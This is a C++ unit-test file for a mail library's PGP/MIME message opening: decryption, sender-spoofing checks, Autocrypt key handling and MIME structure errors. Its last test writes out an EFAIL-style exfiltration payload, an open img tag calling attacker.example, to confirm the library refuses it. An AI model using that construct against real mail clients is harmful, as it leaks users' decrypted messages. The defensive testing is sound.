/*
 * Runs open_message on whole raw messages and checks three results together: what is displayed,
 * which signature status and warnings are reported, and what the engine learned from an Autocrypt
 * header. Messages are put together from stored fixtures, and in one test from text that gpg
 * encrypts during the run. Opening can change the engine's contacts, so most cases start with a
 * new engine, and a test that reuses one relies on what earlier calls left in it.
 */
#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <larkspine/mail/core/base64.hpp>
#include <larkspine/mail/pgpmime/open.hpp>

#include "pgpmime_fixtures.hpp"

namespace larkspine::mail::pgpmime {
namespace {

using namespace testing;
using openpgp::PeerTrust;
using openpgp::SignatureStatus;
using ::testing::HasSubstr;

const std::string kAlice = "Alice <alice@example.org>";
const std::string kSignedOnly = "This message was signed but not encrypted: its contents were readable in transit.";

// The engine is not const because opening a message may add or change a contact. The fixed last
// argument keeps the calls alike from run to run.
Result<OpenedMessage> open(openpgp::AccountPgpEngine& engine, const std::string& raw) {
  return open_message(engine, as_bytes(raw), 1800000000);
}

// Returns a complete header line with its CR LF, so it can be placed before, between or after
// other fields. The key data stays on one unfolded line.
std::string alice_autocrypt() {
  const auto cert = load_cert("alice.pub.asc");
  return "Autocrypt: addr=alice@example.org; keydata=" +
         base64_encode(std::span<const std::uint8_t>(cert.packets().data(), cert.packets().size())) + "\r\n";
}

TEST(OpenMessage, DecryptsGpgMessagesAndShowsTheInnerEntity) {
  // The same expectations hold for each fixture, so differences between the encrypted inputs must
  // not show in the opened message.
  for (const char* fixture : {"gpg-signed-encrypted.asc", "gpg-signed-encrypted-nocomp.asc", "rnp-aead-ocb.asc"}) {
    SCOPED_TRACE(fixture);
    auto engine = our_engine(PeerTrust::VerifiedKey);
    auto opened = open(engine, encrypted_mime(kAlice, armored_message(fixture)));
    ASSERT_TRUE(opened.has_value()) << diagnostic_of(opened.error());
    EXPECT_EQ(opened->message.text.value_or(""), "Hello from Alice.\r\n");
    EXPECT_EQ(opened->message.subject, "secret");
    EXPECT_EQ(opened->security.scheme, openpgp::EncryptionScheme::OpenPgp);
    EXPECT_TRUE(opened->security.body_encrypted);
    EXPECT_EQ(opened->security.signature, SignatureStatus::Valid);
    // Compared with the fingerprint of Alice's certificate, which is what a caller can match with
    // a contact.
    EXPECT_EQ(opened->security.signing_key_fingerprint, load_cert("alice.pub.asc").fingerprint());
    EXPECT_FALSE(opened->learned_key.has_value());
  }
}

TEST(OpenMessage, ValidOnlyWhenTheVerifiedContactIsTheSender) {
  auto engine = our_engine(PeerTrust::VerifiedKey);
  // The encrypted content is the one that opens as Valid from Alice; only the From field differs.
  // The signature still checks out, but it no longer speaks for the sender shown, so the status
  // drops to ValidUnverifiedKey.
  auto spoofed = open(engine, encrypted_mime("Bob <bob@example.org>", armored_message("gpg-signed-encrypted.asc")));
  ASSERT_TRUE(spoofed.has_value());
  EXPECT_EQ(spoofed->security.signature, SignatureStatus::ValidUnverifiedKey);
  EXPECT_EQ(spoofed->security.warnings.front(),
            "The signature checks out, but the key belongs to another address than the sender's.");

  // The same rule is checked for multipart/signed, where the signature is a separate part instead
  // of being inside the encrypted data.
  const std::string entity = read_fixture_text("messages/body.txt");
  const std::string sig = read_fixture_text("messages/body.sha256.sig.asc");
  auto signed_spoof = open(engine, signed_mime("bob@example.org", entity, sig));
  ASSERT_TRUE(signed_spoof.has_value()) << diagnostic_of(signed_spoof.error());
  EXPECT_EQ(signed_spoof->security.signature, SignatureStatus::ValidUnverifiedKey);

  // From fields that differ name no sender, so no contact's signature is Valid.
  const std::string second_from = "From: Bob <bob@example.org>\r\n";
  auto two_senders = open(engine, encrypted_mime(kAlice, armored_message("gpg-signed-encrypted.asc"), second_from));
  ASSERT_TRUE(two_senders.has_value()) << diagnostic_of(two_senders.error());
  EXPECT_EQ(two_senders->security.signature, SignatureStatus::ValidUnverifiedKey);
  auto two_signed_senders =
      open(engine, signed_mime("alice@example.org", entity, sig, "application/pgp-signature", second_from));
  ASSERT_TRUE(two_signed_senders.has_value()) << diagnostic_of(two_signed_senders.error());
  EXPECT_EQ(two_signed_senders->security.signature, SignatureStatus::ValidUnverifiedKey);
  // The same From twice is one sender.
  auto repeated =
      open(engine, encrypted_mime(kAlice, armored_message("gpg-signed-encrypted.asc"), "From: " + kAlice + "\r\n"));
  ASSERT_TRUE(repeated.has_value()) << diagnostic_of(repeated.error());
  EXPECT_EQ(repeated->security.signature, SignatureStatus::Valid);
}

TEST(OpenMessage, StructureOfMultipartEncrypted) {
  const std::string armored = armored_message("gpg-encrypted.asc");
  const std::string head =
      "From: alice@example.org\r\nContent-Type: multipart/encrypted; protocol=\"application/pgp-encrypted\"; "
      "boundary=B\r\n\r\n";
  // Ends in a single CR LF, which belongs to the delimiter that follows. Each case can therefore
  // join head, control and payload, or replace one of them.
  const std::string control = "--B\r\nContent-Type: application/pgp-encrypted\r\n\r\nVersion: 1\r\n";
  const std::string payload = "--B\r\nContent-Type: application/octet-stream\r\n\r\n" + armored + "\r\n";
  // An empty diagnostic means the message must open. The version line may differ in letter case
  // and have blanks around it, but "Version:1" without the space and "Version: 01" both fail. The
  // type of the control part is enforced, while a payload labelled text/plain is still decrypted.
  const struct {
    const char* name;
    std::string raw;
    std::optional<std::string> diagnostic;
  } cases[] = {
      {"well formed", head + control + payload + "--B--\r\n", std::nullopt},
      {"third part ignored", head + control + payload + "--B\r\nContent-Type: text/plain\r\n\r\nextra\r\n--B--\r\n",
       std::nullopt},
      {"version in lower case among blanks",
       head + "--B\r\nContent-Type: application/pgp-encrypted\r\n\r\n\r\n   version: 1  \r\n\r\n" + payload + "--B--",
       std::nullopt},
      {"payload labelled text/plain",
       head + control + "--B\r\nContent-Type: text/plain\r\n\r\n" + armored + "\r\n--B--\r\n", std::nullopt},
      {"control part only", head + control + "--B--\r\n",
       "multipart/encrypted needs a version part and a payload part"},
      {"control part of another type",
       head + "--B\r\nContent-Type: text/plain\r\n\r\nVersion: 1\r\n" + payload + "--B--\r\n",
       "multipart/encrypted control part is not application/pgp-encrypted"},
      {"no version line",
       head + "--B\r\nContent-Type: application/pgp-encrypted\r\n\r\nVersion:1\r\nVersion: 01\r\n" + payload + "--B--",
       "multipart/encrypted control part does not declare Version: 1"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    // A new engine for each case keeps one message from influencing the next.
    auto engine = our_engine(PeerTrust::VerifiedKey);
    auto opened = open(engine, c.raw);
    if (!c.diagnostic) {
      ASSERT_TRUE(opened.has_value()) << diagnostic_of(opened.error());
      EXPECT_EQ(opened->message.text.value_or(""), "Hello from Alice.\r\n");
      continue;
    }
    ASSERT_FALSE(opened.has_value());
    // Each structural fault counts as a parse failure, so the diagnostic is what tells them apart.
    EXPECT_EQ(opened.error().code, MailErrorKind::MessageParseFailed);
    EXPECT_EQ(diagnostic_of(opened.error()), *c.diagnostic);
  }
}

TEST(OpenMessage, DecryptedPayloadMustBeAMimeEntity) {
  // Encrypt bare text to ourselves with gpg.
  GpgHome gpg;
  gpg.write("ours.asc", read_fixture("ours.pub.asc"));
  ASSERT_EQ(gpg.run("--import " + (gpg.dir() / "ours.asc").string()), 0);
  // The two texts fail at successive steps. The first has no blank line, so splitting fails. The
  // second splits at its LF LF, which leaves "just text" as the header block, and that line has no
  // colon.
  for (const auto& [plain, diagnostic] :
       {std::pair{std::string("just text, no blank line"), "message has no header/body separator"},
        std::pair{std::string("just text\n\nwith a blank line"), "header line has no colon"}}) {
    const auto file = gpg.write("plain.txt", bytes_of(plain));
    std::string out;
    // The imported key has no owner trust, so gpg would not encrypt to it in a batch run without
    // the trust model option. --yes lets the second round overwrite out.asc.
    ASSERT_EQ(gpg.run("--trust-model always --armor -e -r ours@example.org -o " + (gpg.dir() / "out.asc").string() +
                          " --yes " + file.string(),
                      &out),
              0)
        << out;
    const std::string armored(read_file_text(gpg.dir() / "out.asc"));
    auto engine = our_engine(PeerTrust::VerifiedKey);
    auto opened = open(engine, encrypted_mime(kAlice, armored));
    ASSERT_FALSE(opened.has_value());
    // The expected texts come from parsing the plaintext, so they also show that decryption itself
    // succeeded.
    EXPECT_EQ(diagnostic_of(opened.error()), diagnostic);
  }
}

TEST(OpenMessage, MultipartSignedVerifiesTheCanonicalFormAndShowsTheReceivedOne) {
  // The signed entity is the whole file; the CR LF before the next delimiter is not part of it.
  const std::string entity_crlf = read_fixture_text("messages/body.txt");
  std::string entity_lf = entity_crlf;
  // Erasing one character at the match removes the CR and leaves the LF: "a\r\nb" matches at 1 and
  // becomes "a\nb". The search goes on from the same index, which now holds the LF.
  for (std::size_t at = entity_lf.find("\r\n"); at != std::string::npos; at = entity_lf.find("\r\n", at)) {
    entity_lf.erase(at, 1);
  }
  const std::string sig = read_fixture_text("messages/body.sha256.sig.asc");
  // The LF form stands for a message whose line endings changed on the way. It verifies with the
  // same signature because the check runs on the canonical form.
  for (const std::string& entity : {entity_crlf, entity_lf}) {
    // Trusted is enough for a Valid signature; the contact need not be at VerifiedKey.
    auto engine = our_engine(PeerTrust::Trusted);
    auto opened = open(engine, signed_mime(kAlice, entity, sig));
    ASSERT_TRUE(opened.has_value()) << diagnostic_of(opened.error());
    EXPECT_EQ(opened->security.scheme, openpgp::EncryptionScheme::OpenPgp);
    EXPECT_FALSE(opened->security.body_encrypted);
    EXPECT_EQ(opened->security.signature, SignatureStatus::Valid);
    EXPECT_EQ(opened->security.warnings, std::vector<std::string>{kSignedOnly});
    // A substring is compared because the displayed text may keep the received line endings, which
    // differ between the two rounds.
    EXPECT_THAT(opened->message.text.value_or(""), HasSubstr("Hello from Alice."));
  }

  auto engine = our_engine(PeerTrust::Trusted);
  // A signature part with the wrong type makes the whole message fail, even though the signature
  // data itself is good.
  auto wrong_type = open(engine, signed_mime(kAlice, entity_crlf, sig, "application/octet-stream"));
  ASSERT_FALSE(wrong_type.has_value());
  EXPECT_EQ(diagnostic_of(wrong_type.error()), "multipart/signed signature part is not application/pgp-signature");

  // A signature part holding nothing but blanks is treated as no signature. The message opens with
  // status Absent and a warning, ahead of the one about readability.
  auto blank = open(engine, signed_mime(kAlice, entity_crlf, "  \r\n\t"));
  ASSERT_TRUE(blank.has_value());
  EXPECT_EQ(blank->security.signature, SignatureStatus::Absent);
  EXPECT_EQ(blank->security.warnings,
            (std::vector<std::string>{"No signature was present, so the sender of this message is unverified.",
                                      kSignedOnly}));

  // A single part leaves nothing to serve as the signature, so this is an error and not an
  // unsigned message.
  auto one_part = open(engine,
                       "From: a@b.c\r\nContent-Type: multipart/signed; protocol=\"application/"
                       "pgp-signature\"; boundary=S\r\n\r\n--S\r\nX: y\r\n\r\nz\r\n--S--\r\n");
  ASSERT_FALSE(one_part.has_value());
  EXPECT_EQ(diagnostic_of(one_part.error()), "multipart/signed needs a content part and a signature part");
}

TEST(OpenMessage, AutocryptKeyCountsForTheMessagesOwnSignature) {
  const std::string raw =
      signed_mime(kAlice, read_fixture_text("messages/body.txt"), read_fixture_text("messages/body.sha256.sig.asc"),
                  "application/pgp-signature", alice_autocrypt());
  // Starts with no contacts, so the key that verifies the signature can come only from the
  // message's own header.
  openpgp::AccountPgpEngine engine;
  openpgp::set_engine_identity(engine, our_identity(), address("ours", "example.org"));
  auto opened = open(engine, raw);
  ASSERT_TRUE(opened.has_value()) << diagnostic_of(opened.error());
  const std::string alice_fpr = load_cert("alice.pub.asc").fingerprint();
  // The key must be learned before the signature is checked, or the status would be UnknownKey. A
  // key first seen in this very message proves no identity, so the status stops short of Valid.
  EXPECT_EQ(opened->security.signature, SignatureStatus::ValidUnverifiedKey);
  EXPECT_EQ(opened->security.signing_key_fingerprint, alice_fpr);
  EXPECT_EQ(opened->learned_key, alice_fpr);
  ASSERT_TRUE(opened->key_change.has_value());
  EXPECT_TRUE(std::holds_alternative<openpgp::KeyFirstSeen>(*opened->key_change));
  EXPECT_EQ(engine.contacts.at("alice@example.org").source, openpgp::KeySource::Autocrypt);

  // Disabled Autocrypt, or no sender at all: nothing is learned and the message still opens.
  openpgp::AccountPgpEngine disabled;
  openpgp::set_engine_identity(disabled, our_identity(), address("ours", "example.org"));
  // Same message and identity, with this switch as the sole difference. The signature then has no
  // key to be checked with, hence UnknownKey below.
  disabled.autocrypt_enabled = false;
  auto not_learned = open(disabled, raw);
  ASSERT_TRUE(not_learned.has_value());
  EXPECT_FALSE(not_learned->learned_key.has_value());
  EXPECT_FALSE(not_learned->key_change.has_value());
  EXPECT_EQ(not_learned->security.signature, SignatureStatus::UnknownKey);

  openpgp::AccountPgpEngine anonymous;
  openpgp::set_engine_identity(anonymous, our_identity(), address("ours", "example.org"));
  // The header is well formed but there is no From to compare its address with, so the key belongs
  // to nobody.
  const std::string no_from = alice_autocrypt() + "Subject: x\r\n\r\nbody\r\n";
  auto opened_anonymous = open(anonymous, no_from);
  ASSERT_TRUE(opened_anonymous.has_value());
  EXPECT_TRUE(anonymous.contacts.empty());

  // From fields that differ name no sender: no Autocrypt address either.
  auto opened_disputed =
      open(anonymous, "From: alice@example.org\r\nFrom: mallory@example.org\r\n" + alice_autocrypt() + "\r\nbody\r\n");
  // The engine is the one from the message before. Its contacts were empty then and must still be
  // empty after this one.
  ASSERT_TRUE(opened_disputed.has_value());
  EXPECT_FALSE(opened_disputed->learned_key.has_value());
  EXPECT_TRUE(anonymous.contacts.empty());

  // Two valid headers teach nothing.
  openpgp::AccountPgpEngine twice;
  openpgp::set_engine_identity(twice, our_identity(), address("ours", "example.org"));
  // Both copies are identical, and still neither is used: the number of valid headers decides, not
  // whether they conflict.
  auto two = open(twice, "From: alice@example.org\r\n" + alice_autocrypt() + alice_autocrypt() + "\r\nbody\r\n");
  ASSERT_TRUE(two.has_value());
  EXPECT_FALSE(two->learned_key.has_value());
  EXPECT_TRUE(twice.contacts.empty());
}

TEST(OpenMessage, AutocryptCannotOverrideAVerifiedKey) {
  // A message claiming to be from Alice carries another certificate for her address.
  const auto other = load_cert("equal-time.pub.pgp");
  auto engine = our_engine(PeerTrust::VerifiedKey);
  const std::string raw = "From: alice@example.org\r\nAutocrypt: addr=alice@example.org; keydata=" +
                          base64_encode(std::span<const std::uint8_t>(other.packets().data(), other.packets().size())) +
                          "\r\n\r\nbody\r\n";
  auto opened = open(engine, raw);
  ASSERT_TRUE(opened.has_value());
  ASSERT_TRUE(opened->key_change.has_value());
  // The conflict is reported through key_change, so a caller can tell the user, while the stored
  // contact stays as it was.
  EXPECT_TRUE(std::holds_alternative<openpgp::KeyChanged>(*opened->key_change));
  const auto& contact = engine.contacts.at("alice@example.org");
  // Both trust and fingerprint are checked: replacing the key but keeping the trust level would
  // pass off a new key as verified.
  EXPECT_EQ(contact.trust, PeerTrust::VerifiedKey);
  EXPECT_EQ(contact.fingerprint, load_cert("alice.pub.asc").fingerprint());
  // Nothing was learned: the kept key is not reported as learned from the header.
  EXPECT_FALSE(opened->learned_key.has_value());
}

TEST(OpenMessage, PlainMessagesAndEngineWithoutIdentity) {
  auto engine = our_engine(PeerTrust::VerifiedKey);
  // multipart/encrypted without a protocol parameter is not PGP/MIME. It opens as ordinary mail
  // with scheme None, no signature and no warnings.
  auto plain = open(engine,
                    "From: a@example.org\r\nContent-Type: multipart/encrypted; boundary=x\r\n\r\n--x\r\n"
                    "Content-Type: text/plain\r\n\r\nhi\r\n--x--\r\n");
  ASSERT_TRUE(plain.has_value()) << diagnostic_of(plain.error());
  EXPECT_EQ(plain->security.scheme, openpgp::EncryptionScheme::None);
  EXPECT_EQ(plain->security.signature, SignatureStatus::Absent);
  EXPECT_TRUE(plain->security.warnings.empty());

  // Without an identity even an unencrypted message is refused, so the check does not depend on
  // the content.
  openpgp::AccountPgpEngine empty;
  auto refused = open(empty, "From: a@example.org\r\n\r\nhi\r\n");
  ASSERT_FALSE(refused.has_value());
  EXPECT_EQ(refused.error().code, MailErrorKind::PolicyViolation);
  EXPECT_EQ(diagnostic_of(refused.error()), "no identity is installed; cannot open mail");

  openpgp::AutocryptHeader gossip{load_cert("alice.pub.asc"), address("alice", "example.org"), "X",
                                  openpgp::PreferEncrypt::Mutual, true};
  // Calls the learning step directly, because the refusal has to hold there too and not just on
  // the way through open_message.
  auto refused_gossip = learn_autocrypt_key(engine, gossip, 1);
  ASSERT_FALSE(refused_gossip.has_value());
  EXPECT_EQ(diagnostic_of(refused_gossip.error()),
            "gossip keys are not learned; a third party cannot seed a contact's key");
}

TEST(OpenMessage, EfailStyleMixOfPlainAndEncryptedPartsIsNotMerged) {
  // Attacker-controlled plaintext around an encrypted part: not a PGP/MIME message, so nothing
  // is decrypted into the displayed body.
  const std::string armored = armored_message("gpg-encrypted.asc");
  // The first HTML part leaves the quoted img address open and the last one closes it. If
  // decrypted text were joined between them, it would become part of that address and be sent out
  // when the image loads.
  const std::string raw =
      "From: alice@example.org\r\nMIME-Version: 1.0\r\nContent-Type: multipart/mixed; boundary=M\r\n\r\n"
      "--M\r\nContent-Type: text/html\r\n\r\n<img src=\"http://attacker.example/?\r\n"
      "--M\r\nContent-Type: multipart/encrypted; protocol=\"application/pgp-encrypted\"; boundary=B\r\n\r\n"
      "--B\r\nContent-Type: application/pgp-encrypted\r\n\r\nVersion: 1\r\n--B\r\n"
      "Content-Type: application/octet-stream\r\n\r\n" +
      armored +
      "\r\n--B--\r\n"
      "--M\r\nContent-Type: text/html\r\n\r\n\">\r\n--M--\r\n";
  auto engine = our_engine(PeerTrust::VerifiedKey);
  auto opened = open(engine, raw);
  ASSERT_TRUE(opened.has_value()) << diagnostic_of(opened.error());
  // The top-level Content-Type decides. It is multipart/mixed here, so the nested encrypted part
  // is left undecrypted.
  EXPECT_EQ(opened->security.scheme, openpgp::EncryptionScheme::None);
  EXPECT_THAT(opened->message.text.value_or(""), Not(HasSubstr("Hello from Alice")));
  // Text and HTML are both checked, since the decrypted words could surface in either one.
  EXPECT_THAT(opened->message.sanitized_html.value_or(""), Not(HasSubstr("Hello from Alice")));

  // Extra parts around a real multipart/encrypted body are ignored, not shown with it.
  const std::string with_extra =
      "From: alice@example.org\r\nContent-Type: multipart/encrypted; protocol=\"application/pgp-encrypted\"; "
      "boundary=B\r\n\r\n--B\r\nContent-Type: application/pgp-encrypted\r\n\r\nVersion: 1\r\n--B\r\n"
      "Content-Type: application/octet-stream\r\n\r\n" +
      armored + "\r\n--B\r\nContent-Type: text/plain\r\n\r\nATTACKER TEXT\r\n--B--\r\n";
  // Also serves as a counter-check: the same armored data does decrypt once multipart/encrypted is
  // the outermost type, so the first half cannot pass merely because the fixture is unreadable.
  auto decrypted = open(engine, with_extra);
  ASSERT_TRUE(decrypted.has_value());
  // Compares the whole text, so the extra part's words would be noticed wherever they were added.
  EXPECT_EQ(decrypted->message.text.value_or(""), "Hello from Alice.\r\n");
}

}  // namespace
}  // namespace larkspine::mail::pgpmime
